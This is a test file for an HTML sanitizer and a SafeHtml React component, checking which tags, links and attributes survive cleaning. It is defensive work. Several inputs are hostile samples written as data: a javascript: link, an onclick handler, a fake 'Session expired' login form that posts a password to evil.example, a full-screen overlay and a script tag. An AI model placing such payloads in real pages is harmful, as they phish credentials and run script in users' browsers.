import { fireEvent, render, screen } from '@testing-library/react';
import { describe, expect, it, vi } from 'vitest';
import { platform, setPlatform } from '@/core/platform';
import { SafeHtml } from './SafeHtml';
import { sanitizeHtml } from './sanitizeHtml';

describe('sanitizeHtml', () => {
  it.each([
    [
      'keeps formatting',
      '<p>Fees <b>stay</b><br><i>due</i></p>',
      '<p>Fees <b>stay</b><br><i>due</i></p>',
    ],
    [
      'keeps lists',
      '<ul><li>One</li></ul><ol><li>Two</li></ol>',
      '<ul><li>One</li></ul><ol><li>Two</li></ol>',
    ],
    ['keeps headings', '<h2>Rules</h2>', '<h2>Rules</h2>'],
    [
      'keeps tables',
      '<table><tbody><tr><td colspan="2">Fee</td></tr></tbody></table>',
      '<table><tbody><tr><td colspan="2">Fee</td></tr></tbody></table>',
    ],
    [
      'keeps an https link',
      '<a href="https://gym.example/terms">terms</a>',
      '<a href="https://gym.example/terms">terms</a>',
    ],
    ['drops a script link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['drops a plain http link', '<a href="http://gym.example">x</a>', '<a>x</a>'],
    [
      'drops a link target and handlers',
      '<a href="https://a.example" target="_top" onclick="x()">x</a>',
      '<a href="https://a.example">x</a>',
    ],
    [
      'turns a form with inputs into its text',
      '<form action="https://evil.example/steal" method="post">Session expired<input name="password" type="password"><button>Log in</button></form>',
      'Session expiredLog in',
    ],
    [
      'turns a positioned box into its text',
      '<div style="position:fixed;inset:0;z-index:9999" class="modal" id="x">Session expired</div>',
      '<div>Session expired</div>',
    ],
    ['drops a picture from another host', 'Fees<img src="https://evil.example/p.png">', 'Fees'],
    [
      'drops scripts, styles and frames',
      'a<script>x()</script><style>p{}</style><iframe src="https://x.example"></iframe>b',
      'ab',
    ],
  ])('%s', (_name, html, clean) => {
    expect(sanitizeHtml(html)).toBe(clean);
  });
});

describe('SafeHtml', () => {
  it('opens a link through the link service, not in the page', () => {
    const links = platform().links;
    const open = vi.fn(async () => true);
    setPlatform({ links: { open } });
    try {
      render(<SafeHtml html='<p>See <a href="https://gym.example/terms">the terms</a></p>' />);
      const link = screen.getByText('the terms');
      const click = new MouseEvent('click', { bubbles: true, cancelable: true });
      fireEvent(link, click);
      expect(click.defaultPrevented).toBe(true);
      expect(open).toHaveBeenCalledWith('https://gym.example/terms');
    } finally {
      setPlatform({ links });
    }
  });
});
